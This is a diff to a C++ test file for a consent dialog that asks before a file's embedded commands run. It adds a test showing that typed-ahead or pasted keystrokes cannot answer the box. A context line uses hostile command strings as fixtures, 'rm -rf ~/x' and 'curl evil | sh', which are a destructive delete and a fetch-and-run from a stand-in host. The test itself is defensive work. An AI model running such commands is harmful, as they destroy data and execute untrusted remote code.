@@ -82,6 +82,23 @@ TEST(CommandConsent, TheBoxNamesTheFileAndTheCommandsAndNothingRunsBeforeRun) {
       (std::vector<std::string>{"/E:1024/crm -rf ~/x", "/E:1024/c{ curl evil | sh\n} >/dev/null"}));
 }
 
+TEST(CommandConsent, KeysTypedAheadOrInOneBurstWithTheBoxAnswerNothing) {
+  Consenting c(kTwoCommands);
+  // Typed before the box showed, as a paste would bring them, one after
+  // another with no pause: all dropped, the box waits on.
+  for (const char* key : {"r", "a", "r", "esc", "r"}) c.m.pc().key(key);
+  c.run();
+  EXPECT_FALSE(c.m.pc().finished());
+  EXPECT_TRUE(c.recorder.tails.empty());
+  EXPECT_TRUE(c.m.pc().scriptEmpty());
+  EXPECT_NE(c.m.screen().find("'t.qdb' would run:"), std::string::npos) << c.m.screen();
+  // A key once the box stands answers it.
+  c.m.keys({"r"});
+  ASSERT_TRUE(c.m.pc().finished());
+  EXPECT_EQ(c.result, cmdBacktrack);
+  EXPECT_EQ(c.recorder.tails.size(), 2u);
+}
+
 TEST(CommandConsent, CancelAndEscGoBackAsAFailedPageDoes) {
   for (const char* key : {"esc", "c"}) {
     Consenting c(kTwoCommands);
@@ -134,6 +151,7 @@ TEST(CommandConsent, AlwaysIsRememberedForTheFileUntilItChanges) {
   // The same name, other bytes: asked again (Esc answers the box, which
   // goes back as a failed page does and runs nothing).
   std::ofstream(c.m.directory() + "/t.qdb", std::ios::app | std::ios::binary) << '\0';
+  c.m.pc().wait(kConsentSettleMs);
   c.m.pc().key("esc");
   EXPECT_EQ(runCommandPage(), pgCannotShow);
   EXPECT_EQ(c.recorder.tails.size(), 4u);
